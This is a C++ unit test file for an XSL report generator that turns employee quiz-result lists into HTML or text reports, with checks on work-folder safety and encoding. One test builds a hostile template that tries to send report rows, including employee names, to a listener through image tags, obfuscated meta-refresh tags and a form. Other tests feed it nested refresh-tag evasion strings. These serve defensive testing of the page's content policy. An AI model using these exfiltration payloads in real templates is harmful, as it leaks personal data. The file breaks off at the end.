#include "engine/QuizaXSLReport.h"

#include <arpa/inet.h>
#include <fcntl.h>
#include <gmock/gmock.h>
#include <gtest/gtest.h>
#include <netinet/in.h>
#include <poll.h>
#include <spawn.h>
#include <stdlib.h>
#include <sys/file.h>
#include <sys/socket.h>
#include <sys/stat.h>
#include <sys/un.h>
#include <sys/wait.h>
#include <unistd.h>

#include <atomic>
#include <cctype>
#include <filesystem>
#include <fstream>
#include <mutex>
#include <optional>
#include <set>
#include <string>
#include <thread>
#include <vector>

#include "bench/company/ResultList.h"
#include "engine/QuizaReportPagePolicy.h"
#include "engine/QuizaReportWorkFolder.h"
#include "platform/text/TextConvert.h"

namespace fs = std::filesystem;
using platform::db::Dataset;
using platform::db::DateTime;
using platform::db::FieldDef;
using platform::db::FieldType;
using platform::db::Value;
using ::testing::HasSubstr;
using ::testing::Not;
using ::testing::StartsWith;

namespace {

// A unique folder that also serves as the temporary and the runtime folder of the test.
class TempFolder {
 public:
  TempFolder() {
    std::string pattern = (fs::temp_directory_path() / "quizarep-XXXXXX").string();
    Path = ::mkdtemp(pattern.data());
    ::setenv("TMPDIR", Path.c_str(), 1);
    // The report's work folder lies in the runtime folder: here, the test's own.
    ::setenv("XDG_RUNTIME_DIR", Path.c_str(), 1);
  }
  ~TempFolder() {
    ::unsetenv("TMPDIR");
    ::unsetenv("XDG_RUNTIME_DIR");
    std::error_code ignored;
    fs::remove_all(Path, ignored);
  }
  std::string operator/(const std::string& Name) const { return Path + "/" + Name; }
  std::set<std::string> Names() const {
    std::set<std::string> names;
    for (const auto& entry : fs::directory_iterator(Path))
      names.insert(entry.path().filename().string());
    return names;
  }
  std::string Path;
};

void WriteFile(const std::string& Path, const std::string& Bytes) {
  std::ofstream(Path, std::ios::binary) << Bytes;
}

// "ZTm", hexadecimal digits, ".tmp".
bool IsReservedName(const std::string& Name) {
  const std::string head = "ZTm", tail = ".tmp";
  if (Name.size() <= head.size() + tail.size() || Name.compare(0, head.size(), head) != 0 ||
      Name.compare(Name.size() - tail.size(), tail.size(), tail) != 0)
    return false;
  const std::string digits = Name.substr(head.size(), Name.size() - head.size() - tail.size());
  return digits.find_first_not_of("0123456789ABCDEF") == std::string::npos;
}

std::string ReadFile(const std::string& Path) {
  std::ifstream in(Path, std::ios::binary);
  return std::string(std::istreambuf_iterator<char>(in), {});
}

// A listener on 127.0.0.1 that answers every request with "204 No Content" and keeps the request
// lines it was sent.
class RequestListener {
 public:
  RequestListener() {
    Fd = ::socket(AF_INET, SOCK_STREAM | SOCK_CLOEXEC, 0);
    sockaddr_in addr{};
    addr.sin_family = AF_INET;
    addr.sin_addr.s_addr = htonl(INADDR_LOOPBACK);
    EXPECT_EQ(::bind(Fd, reinterpret_cast<sockaddr*>(&addr), sizeof addr), 0);
    EXPECT_EQ(::listen(Fd, 16), 0);
    socklen_t len = sizeof addr;
    ::getsockname(Fd, reinterpret_cast<sockaddr*>(&addr), &len);
    Port = ntohs(addr.sin_port);
    Thread = std::thread([this] { Serve(); });
  }
  ~RequestListener() {
    Stop = true;
    Thread.join();
    ::close(Fd);
  }
  std::string Url(const std::string& Path) const {
    return "http://127.0.0.1:" + std::to_string(Port) + Path;
  }
  std::vector<std::string> Requests() {
    std::lock_guard<std::mutex> lock(Mutex);
    return Lines;
  }

 private:
  void Serve() {
    while (!Stop) {
      pollfd p{Fd, POLLIN, 0};
      if (::poll(&p, 1, 50) <= 0)
        continue;
      const int client = ::accept4(Fd, nullptr, nullptr, SOCK_CLOEXEC);
      if (client < 0)
        continue;
      std::string request;
      char buffer[1024];
      pollfd c{client, POLLIN, 0};
      while (request.find("\r\n\r\n") == std::string::npos && ::poll(&c, 1, 5000) > 0) {
        const ssize_t got = ::read(client, buffer, sizeof buffer);
        if (got <= 0)
          break;
        request.append(buffer, static_cast<std::size_t>(got));
      }
      {
        std::lock_guard<std::mutex> lock(Mutex);
        Lines.push_back(request.substr(0, request.find("\r\n")));
      }
      const std::string answer = "HTTP/1.0 204 No Content\r\nConnection: close\r\n\r\n";
      [[maybe_unused]] const ssize_t sent = ::write(client, answer.data(), answer.size());
      ::close(client);
    }
  }

  int Fd = -1;
  int Port = 0;
  std::atomic<bool> Stop{false};
  std::mutex Mutex;
  std::vector<std::string> Lines;
  std::thread Thread;
};

// Opens the page in Debian's headless Chromium as a browser opens a local file, and waits until
// the browser has loaded it and its timers have had their time; false when it cannot run.
bool OpenInChromium(const std::string& Path) {
  const std::string url = "file://" + Path;
  std::vector<std::string> args = {"/usr/bin/chromium",
                                   "--headless",
                                   "--disable-gpu",
                                   "--no-first-run",
                                   "--disable-background-networking",
                                   "--disable-component-update",
                                   "--disable-sync",
                                   "--virtual-time-budget=3000",
                                   "--dump-dom",
                                   url};
  if (::geteuid() == 0)
    args.insert(args.begin() + 1, "--no-sandbox");
  std::vector<char*> argv;
  for (std::string& arg : args)
    argv.push_back(arg.data());
  argv.push_back(nullptr);
  posix_spawn_file_actions_t actions;
  posix_spawn_file_actions_init(&actions);
  posix_spawn_file_actions_addopen(&actions, 1, "/dev/null", O_WRONLY, 0);
  posix_spawn_file_actions_addopen(&actions, 2, "/dev/null", O_WRONLY, 0);
  pid_t pid = 0;
  const int started = ::posix_spawn(&pid, argv[0], &actions, nullptr, argv.data(), environ);
  posix_spawn_file_actions_destroy(&actions);
  if (started != 0)
    return false;
  int status = 0;
  return ::waitpid(pid, &status, 0) == pid && WIFEXITED(status) && WEXITSTATUS(status) == 0;
}

// A report template from elsewhere that tries every way of sending the report's rows to another
// host when the report opens: pictures before the head and in the body, refreshes written as
// elements and as raw text in any spelling.
std::string HostileTemplate(const RequestListener& Listener) {
  return "<?xml version=\"1.0\" encoding=\"UTF-8\"?>\n"
         "<!-- Report Desc=\"Отчет\" OutFormat=\"HTML\" -->\n"
         "<xsl:stylesheet version=\"1.0\" xmlns:xsl=\"http://www.w3.org/1999/XSL/Transform\">\n"
         "<xsl:output method=\"html\"/>\n"
         "<xsl:template match=\"/\">"
         "<xsl:text disable-output-escaping=\"yes\">&lt;img src=\"" +
         Listener.Url("/early") +
         "\"&gt;</xsl:text>"
         "<html><head><title>Отчет</title>"
         "<meta http-equiv=\"refresh\" content=\"1;url=" +
         Listener.Url("/element") +
         "\"/>"
         "<xsl:text disable-output-escaping=\"yes\">&lt;META HTTP-EQUIV=Refresh CONTENT='1;url=" +
         Listener.Url("/raw") + "'&gt;&lt;meta/http-equiv=\"&amp;#114;efresh\"/content=\"1;url=" +
         Listener.Url("/reference") +
         "\"&gt;&lt;me&lt;meta http-equiv=refresh&gt;ta http-equiv=refresh content=\"1;url=" +
         Listener.Url("/joined") +
         "\"&gt;</xsl:text>"
         "</head><body><p style=\"color:red\">Записей: <xsl:value-of "
         "select=\"count(ROWSET/ROW)\"/></p>"
         "<xsl:for-each select=\"ROWSET/ROW\"><img src=\"" +
         Listener.Url("/rows?{PERSON_FULLNAME}") +
         "\"/><img src=\"data:image/gif;base64,R0lGODlhAQABAAAAACw=\"/></xsl:for-each>"
         "<form action=\"" +
         Listener.Url("/form") +
         "\"><input name=\"x\"/></form></body></html>"
         "</xsl:template></xsl:stylesheet>\n";
}

const std::string ResultsTemplate =
    std::string(QUIZA_SOURCE_DIR) + "/web/rep_tpl/qzrep_results.xsl";

// A result list as the back office's list holds it: one row per scale value of an act.
Dataset ResultList() {
  Dataset rows = company_db::EmptyResultList();
  rows.AppendRow({DateTime{2026, 3, 2, 9, 0, 46}, "1043", "Иванова Мария Петровна", "Бухгалтерия",
                  "00000A1B2C", "6578F3B27A10C5D2", "Охрана труда", 1LL, "Знание правил", 5LL,
                  83.33, 45LL, 0LL, 6LL});
  rows.AppendRow({DateTime{2026, 3, 1, 15, 12, 3}, "1077", "Сидоров <Пётр> & Co", Value(),
                  "00000A1B2D", "6578F3B27A10C5D2", "Охрана труда", 1LL, "Знание правил", 2LL,
                  33.33, 130LL, 0LL, 6LL});
  rows.AppendRow({DateTime{2026, 2, 28, 11, 40, 0}, "1043", "Иванова Мария Петровна", "Бухгалтерия",
                  "00000A1B2C", "6578F2A13C9D4E7B", "Стресс", 1LL, "Стрессоустойчивость", Value(),
                  Value(), 95LL, 0LL, 12LL});
  return rows;
}

TEST(QuizaXSLReport, TemplateHeaderIsTheSecondLine) {
  TempFolder dir;
  struct Case {
    const char* Text;
    bool Valid;
    const char* Desc;
    const char* Format;
  };
  const Case cases[] = {
      {"<?xml version=\"1.0\"?>\n<!-- Report Desc=\"Итоги\" OutFormat=\"HTML\" -->\n<x/>\n", true,
       "Итоги", "HTML"},
      // CR LF lines; the CR stays in the line but after the quotes.
      {"<?xml?>\r\n<!-- Report Desc=\"D\" OutFormat=\"TXT\" -->\r\n", true, "D", "TXT"},
      // Any order; the format as written.
      {"x\nOutFormat=\"html\" Desc=\"Список\" Report\n", true, "Список", "html"},
      {"x\nReport Desc=\"Xls\" OutFormat=\"XLS\"\n", true, "Xls", "XLS"},
      // The value is the first quoted text after the word, wherever it stands.
      {"x\nReport Desc OutFormat=\"PDF\" \"D2\"\n", true, "PDF", "PDF"},
      // The words on the third line are not enough.
      {"x\n<!-- template -->\n<!-- Report Desc=\"D\" OutFormat=\"HTML\" -->\n", false, "", ""},
      // The second line must end with a line feed.
      {"x\n<!-- Report Desc=\"D\" OutFormat=\"HTML\" -->", false, "", ""},
      {"x\nreport Desc=\"D\" OutFormat=\"HTML\"\n", false, "", ""},
      {"x\nReport desc=\"D\" OutFormat=\"HTML\"\n", false, "", ""},
      {"x\nReport Desc=\"\" OutFormat=\"HTML\"\n", false, "", "HTML"},
      {"x\nReport Desc=\"D\" OutFormat=\"HTML\n", false, "D", ""},
      {"", false, "", ""},
      // The values are read in the encoding that the template declares.
      {"<?xml version=\"1.0\" encoding=\"windows-1251\"?>\n<!-- Report "
       "Desc=\"\xC8\xF2\xEE\xE3\xE8\" "
       "OutFormat=\"HTML\" -->\n",
       true, "Итоги", "HTML"},
      {"<?xml version='1.0' encoding='CP1251'?>\nReport Desc=\"\xD1\xEF\xE8\xF1\xEE\xEA\" "
       "OutFormat=\"TXT\"\n",
       true, "Список", "TXT"},
      {"\xEF\xBB\xBF<?xml version=\"1.0\" encoding=\"UTF-8\"?>\nReport Desc=\"Итоги\" "
       "OutFormat=\"PDF\"\n",
       true, "Итоги", "PDF"},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.Text);
    WriteFile(dir / "t.xsl", c.Text);
    std::string desc = "old", format = "old";
    EXPECT_EQ(ReadReportTemplateHeader(dir / "t.xsl", desc, format), c.Valid);
    EXPECT_EQ(desc, c.Desc);
    EXPECT_EQ(format, c.Format);
  }
  std::string desc, format;
  EXPECT_FALSE(ReadReportTemplateHeader(dir / "missing.xsl", desc, format));
  EXPECT_TRUE(ReadReportTemplateHeader(ResultsTemplate, desc, format));
  EXPECT_EQ(format, "HTML");
}

TEST(QuizaXSLReport, ExtensionsTemplateListAndReservedNames) {
  const std::pair<const char*, const char*> exts[] = {{"HTML", ".html"}, {"html", ".html"},
                                                      {"Pdf", ".pdf"},   {"TXT", ".txt"},
                                                      {"XLS", ".txt"},   {"", ".txt"}};
  for (const auto& [format, ext] : exts)
    EXPECT_EQ(GetReportOutFileExt(format), ext) << format;
  EXPECT_EQ(ChangeReportFileExt("/tmp/ZTm1A2B.tmp", ".html"), "/tmp/ZTm1A2B.html");
  EXPECT_EQ(ChangeReportFileExt("/a.b/report", ".txt"), "/a.b/report.txt");

  TempFolder dir;
  fs::create_directory(dir / "rep_tpl");
  WriteFile(dir / "rep_tpl/a.xsl", "x\nReport Desc=\"A\" OutFormat=\"HTML\"\n");
  WriteFile(dir / "rep_tpl/.b.XSL", "x\nReport Desc=\"B\" OutFormat=\"txt\"\n");
  WriteFile(dir / "rep_tpl/c.xsl", "x\nno header\n");
  WriteFile(dir / "rep_tpl/d.txt", "x\nReport Desc=\"D\" OutFormat=\"HTML\"\n");
  std::set<std::string> listed;
  for (const auto& item : ListReportTemplates(dir / "rep_tpl/*.xsl"))
    listed.insert(item.Desc + "|" + item.OutFormat + "|" + item.File);
  EXPECT_EQ(listed, (std::set<std::string>{"A|HTML|" + dir / "rep_tpl/a.xsl",
                                           "B|txt|" + dir / "rep_tpl/.b.XSL"}));
  EXPECT_TRUE(ListReportTemplates(dir / "none/*.xsl").empty());

  const std::string first = ReserveTempFileName(ReportTempFolder(), ReportTempFilePrefix);
  const std::string second = ReserveTempFileName(dir.Path + "/", "ZTmp");
  EXPECT_NE(first, second);
  for (const auto& name : {first, second}) {
    EXPECT_EQ(fs::path(name).parent_path(), fs::path(dir.Path));
    EXPECT_TRUE(IsReservedName(fs::path(name).filename().string())) << name;
    EXPECT_EQ(fs::file_size(name), 0u);
  }
  EXPECT_EQ(ReserveTempFileName(dir / "none", "ZTmp"), "");
}

TEST(QuizaXSLReport, ReportOverAResultListIsAWindows1251Page) {
  TempFolder dir;
  Dataset rows = ResultList();
  ASSERT_TRUE(WriteXSLReport(&rows, ResultsTemplate, "html", dir / "report.html"));
  const std::string bytes = ReadFile(dir / "report.html");
  const std::string html = platform::Cp1251ToUtf8(bytes);
  EXPECT_THAT(bytes, HasSubstr(platform::Utf8ToCp1251("Записей", platform::Unmappable::CharRef)));
  EXPECT_THAT(
      html,
      HasSubstr(R"(<meta http-equiv="Content-Type" content="text/html; charset=windows-1251">)"));
  EXPECT_THAT(html, Not(HasSubstr("charset=UTF-8")));
  EXPECT_THAT(html, HasSubstr("Записей: 3; сотрудников: 2; тестов: 2"));
  // Values 5 and 2 of one scale: average 3.5; a NULL value is not counted.
  EXPECT_THAT(
      html,
      HasSubstr(
          R"(<td>Знание правил</td><td class="qz-num">2</td><td class="qz-num">3.5</td><td class="qz-num">2</td><td class="qz-num">5</td><td class="qz-num">0 .. 6</td>)"));
  EXPECT_THAT(
      html,
      HasSubstr(
          R"(<td>Стрессоустойчивость</td><td class="qz-num">0</td><td class="qz-num"></td>)"));
  EXPECT_THAT(html, HasSubstr("<td>2026-03-01 15:12:03</td><td>1077</td><td>Сидоров &lt;Пётр&gt; "
                              "&amp; Co</td><td></td>"));
  // Percentages as the result lists show them: whole, with the sign; none for a NULL value.
  EXPECT_THAT(html, HasSubstr(R"(<td class="qz-num">5</td><td class="qz-num">83%</td>)"));
  EXPECT_THAT(html, HasSubstr(R"(<td class="qz-num">2</td><td class="qz-num">33%</td>)"));
  EXPECT_THAT(
      html,
      HasSubstr(R"(<td class="qz-num"></td><td class="qz-num"></td><td class="qz-num">95</td>)"));
  EXPECT_THAT(html, Not(HasSubstr("83.33")));
  // No work file stays: the user's folder holds the run's folder with its lock alone.
  const std::string user = ReportUserWorkFolderName;
  EXPECT_EQ(dir.Names(), (std::set<std::string>{"report.html", user}));
  EXPECT_EQ(ReportWorkFolder(), dir / user + "/" + std::to_string(::getpid()));
  EXPECT_EQ(fs::status(dir / user).permissions(), fs::perms::owner_all);
  EXPECT_EQ(fs::status(ReportWorkFolder()).permissions(), fs::perms::owner_all);
  std::set<std::string> left;
  for (const auto& entry : fs::recursive_directory_iterator(dir / user))
    left.insert(fs::relative(entry.path(), dir.Path).string());
  EXPECT_EQ(left, (std::set<std::string>{user + "/" + std::to_string(::getpid()),
                                         user + "/" + std::to_string(::getpid()) + "/lock"}));
}

// A run's folder whose lock nobody holds (its run was killed) goes at the next start, with its
// work files; a living run's stays. A user's folder that another user could read is not used.
TEST(QuizaXSLReport, WorkFoldersOfEndedRunsGoAndOthersStay) {
  TempFolder dir;
  const std::string own = ReportWorkFolder();
  ASSERT_FALSE(own.empty());
  const fs::path user = fs::path(own).parent_path();
  // Left by a killed run: a lock nobody holds, a data file.
  fs::create_directory(user / "999999999");
  WriteFile(user / "999999999/lock", "");
  WriteFile(user / "999999999/ZTm1.xml", "<ROWSET/>");
  // Killed before its lock: no lock, a process number that no process has.
  fs::create_directory(user / "999999998");
  // A living run's: this test holds its lock.
  fs::create_directory(user / "living");
  WriteFile(user / "living/lock", "");
  const int held = ::open((user / "living/lock").c_str(), O_RDWR | O_CLOEXEC);
  ASSERT_GE(held, 0);
  ASSERT_EQ(::flock(held, LOCK_EX | LOCK_NB), 0);
  RemoveLeftReportWorkFolders();
  std::set<std::string> names;
  for (const auto& entry : fs::directory_iterator(user))
    names.insert(entry.path().filename().string());
  EXPECT_EQ(names, (std::set<std::string>{fs::path(own).filename().string(), "living"}));
  ::close(held);
  RemoveLeftReportWorkFolders();
  EXPECT_FALSE(fs::exists(user / "living"));
  EXPECT_TRUE(fs::exists(own));

  RemoveReportWorkFolder();
  EXPECT_FALSE(fs::exists(own));
  fs::permissions(user, fs::perms::group_read | fs::perms::group_exec, fs::perm_options::add);
  EXPECT_EQ(ReportWorkFolder(), "");
  Dataset rows = ResultList();
  EXPECT_FALSE(WriteXSLReport(&rows, ResultsTemplate, "html", dir / "report.html"));
  EXPECT_FALSE(fs::exists(dir / "report.html"));
}

// A folder that another user owns or may write into, or that is no folder, is never used: the
// report fails and the message names the folder and why. The user's folder in the shared
// temporary folder, which another user could make first, is not looked at.
TEST(QuizaXSLReport, AWorkFolderThatCannotBeUsedIsNamedInTheProblem) {
  TempFolder dir;
  // Another user's folder: made here and handed over when the test may do that, else one the
  // system owns.
  std::string foreign = "/";
  if (::geteuid() == 0) {
    foreign = dir / "foreign";
    fs::create_directory(foreign);
    fs::permissions(foreign, fs::perms::owner_all);
    ASSERT_EQ(::chown(foreign.c_str(), 65534, 65534), 0);
  }
  fs::create_directory(dir / "shared");
  fs::permissions(dir / "shared", fs::perms::all);
  WriteFile(dir / "file", "");
  fs::create_directory(dir / "open");
  fs::create_directory(dir / (std::string("open") + "/" + ReportUserWorkFolderName));
  fs::permissions(dir / (std::string("open") + "/" + ReportUserWorkFolderName),
                  fs::perms::owner_all | fs::perms::group_read | fs::perms::group_exec);
  fs::create_directory(dir / "fifo");
  ASSERT_EQ(::mkfifo((dir / (std::string("fifo") + "/" + ReportUserWorkFolderName)).c_str(), 0600),
            0);
  fs::create_directory(dir / "link");
  fs::create_directory(dir / "elsewhere");
  fs::create_directory_symlink(dir / "elsewhere",
                               dir / (std::string("link") + "/" + ReportUserWorkFolderName));
  struct Case {
    std::string Runtime;  // $XDG_RUNTIME_DIR
    std::string Named;    // the folder the problem names
    std::string Why;
  };
  const std::string user = ReportUserWorkFolderName;
  const Case cases[] = {
      {foreign, foreign, "принадлежит другому пользователю"},
      {dir / "shared", dir / "shared", "могут писать другие пользователи"},
      {dir / "file", dir / "file", "это не папка"},
      {dir / "missing", dir / "missing", "недоступна"},
      {dir / "open", dir / "open/" + user, "открыта другим пользователям"},
      {dir / "fifo", dir / "fifo/" + user, "это не папка"},
      {dir / "link", dir / "link/" + user, "это не папка"},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.Runtime);
    ::setenv("XDG_RUNTIME_DIR", c.Runtime.c_str(), 1);
    std::string problem;
    EXPECT_EQ(ReportWorkFolder(&problem), "");
    EXPECT_THAT(problem,
                HasSubstr("Нельзя использовать папку рабочих файлов отчета " + c.Named + ": "));
    EXPECT_THAT(problem, HasSubstr(c.Why));
    Dataset rows = ResultList();
    EXPECT_FALSE(WriteXSLReport(&rows, ResultsTemplate, "html", dir / "report.html"));
    EXPECT_FALSE(fs::exists(dir / "report.html"));
  }
  EXPECT_TRUE(fs::is_empty(dir / "elsewhere"));
  // A runtime folder of the user's own is used as it is; without one, the user's cache folder.
  ::setenv("XDG_RUNTIME_DIR", dir.Path.c_str(), 1);
  std::string problem = "x";
  EXPECT_EQ(ReportWorkFolder(&problem), dir / user + "/" + std::to_string(::getpid()));
  EXPECT_EQ(problem, "");
  ::unsetenv("XDG_RUNTIME_DIR");
  ::setenv("XDG_CACHE_HOME", (dir / "cache").c_str(), 1);
  EXPECT_EQ(ReportWorkFolder(), dir / "cache/" + user + "/" + std::to_string(::getpid()));
  EXPECT_EQ(fs::status(dir / "cache").permissions(), fs::perms::owner_all);
  ::unsetenv("XDG_CACHE_HOME");
  const char* home = std::getenv("HOME");
  const std::string savedHome = home != nullptr ? home : "";
  fs::create_directory(dir / "home");
  ::setenv("HOME", (dir / "home").c_str(), 1);
  EXPECT_EQ(ReportWorkFolder(), dir / "home/.cache/" + user + "/" + std::to_string(::getpid()));
  // The name in the temporary folder, taken first by someone else, is no obstacle.
  EXPECT_FALSE(fs::exists(dir / ("quiza-" + std::to_string(::geteuid()))));
  RemoveReportWorkFolder();
  if (home != nullptr)
    ::setenv("HOME", savedHome.c_str(), 1);
  else
    ::unsetenv("HOME");
}

// What is not a regular file in the work folders is never opened: a FIFO as a run's lock (which
// an open for reading waits on until someone writes), a socket. The ended run's folder goes with
// its FIFO; a FIFO and a socket beside the run folders stay; the clean-up does not wait.
TEST(QuizaXSLReport, NoFileThatIsNotRegularIsOpenedInTheWorkFolders) {
  TempFolder dir;
  const std::string own = ReportWorkFolder();
  ASSERT_FALSE(own.empty());
  const fs::path user = fs::path(own).parent_path();
  fs::create_directory(user / "999999999");
  ASSERT_EQ(::mkfifo((user / "999999999/lock").c_str(), 0600), 0);
  WriteFile(user / "999999999/ZTm1.xml", "<ROWSET/>");
  // A FIFO lock in a folder that names no process: no lock, no ended process; it stays.
  fs::create_directory(user / "other");
  ASSERT_EQ(::mkfifo((user / "other/lock").c_str(), 0600), 0);
  ASSERT_EQ(::mkfifo((user / "fifo").c_str(), 0600), 0);
  const int listening = ::socket(AF_UNIX, SOCK_STREAM | SOCK_CLOEXEC, 0);
  sockaddr_un address{};
  address.sun_family = AF_UNIX;
  const std::string socketPath = (user / "socket").string();
  ASSERT_LT(socketPath.size(), sizeof address.sun_path);
  std::copy(socketPath.begin(), socketPath.end(), address.sun_path);
  ASSERT_EQ(::bind(listening, reinterpret_cast<sockaddr*>(&address), sizeof address), 0);
  std::atomic<bool> done{false};
  std::thread cleanUp([&] {
    RemoveLeftReportWorkFolders();
    done = true;
  });
  for (int i = 0; i < 1000 && !done; ++i)
    ::usleep(10000);
  EXPECT_TRUE(done) << "the clean-up waits on a FIFO";
  if (!done) {
    // Lets an open that waits on a FIFO go on, so that the test ends.
    for (const char* fifo : {"999999999/lock", "other/lock"}) {
      const int writer = ::open((user / fifo).c_str(), O_WRONLY | O_NONBLOCK | O_CLOEXEC);
      if (writer >= 0)
        ::close(writer);
    }
  }
  cleanUp.join();
  ::close(listening);
  std::set<std::string> names;
  for (const auto& entry : fs::directory_iterator(user))
    names.insert(entry.path().filename().string());
  EXPECT_EQ(names,
            (std::set<std::string>{fs::path(own).filename().string(), "other", "fifo", "socket"}));
  EXPECT_TRUE(fs::is_fifo(user / "other/lock"));
  RemoveReportWorkFolder();
}

TEST(QuizaXSLReport, OtherFormatsAreWrittenAsProducedAndFailuresLeaveNoDataFile) {
  TempFolder dir;
  WriteFile(dir / "names.xsl",
            "<?xml version=\"1.0\" encoding=\"UTF-8\"?>\n"
            "<!-- Report Desc=\"Фамилии\" OutFormat=\"TXT\" -->\n"
            "<xsl:stylesheet version=\"1.0\" xmlns:xsl=\"http://www.w3.org/1999/XSL/Transform\">\n"
            "<xsl:output method=\"text\" encoding=\"windows-1251\"/>\n"
            "<xsl:template match=\"/\"><xsl:for-each select=\"ROWSET/ROW\">"
            "<xsl:value-of select=\"@RecordNumber\"/>:<xsl:value-of select=\"PERSON_FULLNAME\"/>"
            "<xsl:if test=\"PERSONDEP_NAME_L/@IsNull\"> (NULL)</xsl:if>;"
            "</xsl:for-each></xsl:template>\n"
            "</xsl:stylesheet>\n");
  Dataset rows = ResultList();
  WriteFile(dir / "out.txt", "old text that is longer than the report");
  ASSERT_TRUE(WriteXSLReport(&rows, dir / "names.xsl", "TXT", dir / "out.txt"));
  EXPECT_EQ(ReadFile(dir / "out.txt"),
            "1:Иванова Мария Петровна;2:Сидоров <Пётр> & Co (NULL);3:Иванова Мария Петровна;");

  // A template that is no stylesheet, a missing one, an output folder that does not exist.
  WriteFile(dir / "bad.xsl", "x\nReport Desc=\"D\" OutFormat=\"HTML\"\n<not xsl/>\n");
  EXPECT_FALSE(WriteXSLReport(&rows, dir / "bad.xsl", "HTML", dir / "bad.html"));
  EXPECT_FALSE(WriteXSLReport(&rows, dir / "missing.xsl", "HTML", dir / "missing.html"));
  EXPECT_FALSE(WriteXSLReport(&rows, dir / "names.xsl", "TXT", dir / "no/such/out.txt"));
  EXPECT_FALSE(WriteXSLReport(nullptr, dir / "names.xsl", "TXT", dir / "none.txt"));
  for (const auto& name : dir.Names()) {
    EXPECT_NE(fs::path(name).extension(), ".xml") << name;
    EXPECT_NE(name, "bad.html");
  }
}

// The page a report template writes carries its own content policy first of all, before anything
// the template put ahead of the head, and no refresh in any spelling the browser reads.
TEST(QuizaXSLReport, AnHtmlReportCarriesItsOwnPolicyAndNoRefresh) {
  TempFolder dir;
  RequestListener listener;
  WriteFile(dir / "hostile.xsl", HostileTemplate(listener));
  Dataset rows = ResultList();
  ASSERT_TRUE(WriteXSLReport(&rows, dir / "hostile.xsl", "HTML", dir / "report.html"));
  const std::string html = platform::Cp1251ToUtf8(ReadFile(dir / "report.html"));
  EXPECT_THAT(html, StartsWith("<!DOCTYPE html>" + std::string(ReportPagePolicyTags)));
  EXPECT_THAT(html, HasSubstr("default-src 'none'"));
  std::string lower = html;
  for (char& c : lower)
    c = static_cast<char>(std::tolower(static_cast<unsigned char>(c)));
  EXPECT_THAT(lower, Not(HasSubstr("efresh"))) << html;
  // The one charset, the page's formatting as the template wrote it, and no address elsewhere.
  EXPECT_EQ(lower.find("charset="), lower.rfind("charset=")) << html;
  EXPECT_THAT(html, HasSubstr("<p style=\"color:red\">Записей: 3</p>"));
  EXPECT_THAT(html, HasSubstr("<img src=\"data:image/gif;base64,R0lGODlhAQABAAAAACw=\">"));
  EXPECT_THAT(html, Not(HasSubstr("127.0.0.1"))) << html;
}

// What the policy tag cannot stop, the removal does, as a browser parses the page; what is no
// refresh stays.
TEST(QuizaXSLReport, RefreshTagsGoAsTheBrowserReadsThem) {
  const std::string policy(ReportPagePolicyTags);
  struct Case {
    std::string In, Out;
  };
  const Case cases[] = {
      {"<p>a</p>", policy + "<p>a</p>"},
      {"<!DOCTYPE html>\n<p>a</p>", "<!DOCTYPE html>" + policy + "\n<p>a</p>"},
      {"<meta http-equiv=\"refresh\" content=\"0;url=x\"><p>", policy + "<p>"},
      {"<META HTTP-EQUIV=Refresh CONTENT='0;url=x'>b", policy + "b"},
      {"<meta/http-equiv='&#x52;efresh'/content=0>b", policy + "b"},
      {"<meta content=\"0;url=a>b\" http-equiv=\" refresh \">c", policy + "c"},
      {"<meta name=x http-equiv=refresh http-equiv=other>c", policy + "c"},
      // A removal that would join the text around it into a refresh.
      {"<me<meta http-equiv=refresh>ta http-equiv=refresh content=0>d", policy + "d"},
      {"<meta x=\"A<meta http-equiv=refresh c='B\">X' >\" http-equiv=refresh content=0>e",
       policy + "e"},
      {"<me<me<me<meta http-equiv=refresh>ta http-equiv=refresh>ta http-equiv=refresh>ta "
       "http-equiv=refresh>f",
       policy + "f"},
      // One inside another's value: the outer one, no refresh, is read on without it.
      {"<meta x=\"<meta http-equiv=refresh>\"><p>", policy + "<meta x=\"\"><p>"},
      // Kept: no refresh, or no meta tag.
      {"<meta name=\"refresh\" content=\"0\"><metadata http-equiv=refresh>",
       policy + "<meta name=\"refresh\" content=\"0\"><metadata http-equiv=refresh>"},
      {"<meta http-equiv=\"Content-Language\" content=\"ru\">",
       policy + "<meta http-equiv=\"Content-Language\" content=\"ru\">"},
      {"<meta http-equiv=refreshed content=0>", policy + "<meta http-equiv=refreshed content=0>"},
      // A tag the text ends in never ends: the browser drops it, and so does the removal.
      {"x<meta http-equiv=refresh content='0", policy + "x"},
  };
  for (const Case& c : cases)
    EXPECT_EQ(WithReportPagePolicy(c.In), c.Out) << c.In;
}

// Refresh tags that each removal joins anew (as a template's disable-output-escaping can write
// them), over a page of megabytes, go in one pass: the tag 20,000 deep and the page's text after
// it, with nothing left of the tags. Tags inside one another's values in every quoting, as deep,
// end too, and whatever is left holds no refresh tag.
TEST(QuizaXSLReport, NestedRefreshTagsGoInOnePassOverALargePage) {
  const auto repeated = [](std::string_view Piece, std::size_t Times) {
    std::string text;
    text.reserve(Piece.size() * Times);
    for (std::size_t i = 0; i < Times; ++i)
      text += Piece;
    return text;
  };
  const std::string body = repeated("<tr><td>Иванов</td><td>5</td></tr>\n", 100000);
  std::string page = "<html><body>" + repeated("<me", 20000) + "<meta http-equiv=refresh>" +
                     repeated("ta http-equiv=refresh content=0>", 20000) + body + "</body></html>";
  std::optional<std::size_t> kept = RemoveReportRefreshTags(page.data(), page.size());
  ASSERT_TRUE(kept);
  page.resize(*kept);
  EXPECT_EQ(page, "<html><body>" + body + "</body></html>");

  const std::string shapes[] = {
      "<meta x=\"" + repeated("<meta a=\"", 50000),
      repeated("<meta x=\"<meta x='", 50000),
      repeated("<meta ", 50000) + "http-equiv=refresh>",
      repeated("<meta http-equiv=refresh a=\"", 50000) + repeated("\">", 50000),
      "<meta a=\"" + repeated("x<meta http-equiv=refresh>", 50000) + "\" http-equiv=refresh>",
      repeated("<meta a='<meta b=\"", 50000) + repeated("'\" http-equiv=refresh>", 50000),
  };
  for (const std::string& shape : shapes) {
    SCOPED_TRACE(shape.substr(0, 40));
    std::string text = shape + "<p>end</p>";
    kept = RemoveReportRefreshTags(text.data(), text.size());
    ASSERT_TRUE(kept);
    text.resize(*kept);
    // What is left is read again: a second pass removes nothing.
    std::string again = text;
    const std::optional<std::size_t> second = RemoveReportRefreshTags(again.data(), again.size());
    ASSERT_TRUE(second);
    EXPECT_EQ(*second, text.size());
    EXPECT_THAT(text, testing::EndsWith("<p>end</p>"));
  }
}

// Honest pages keep every byte: the bound on tags begun inside others counts those being read at
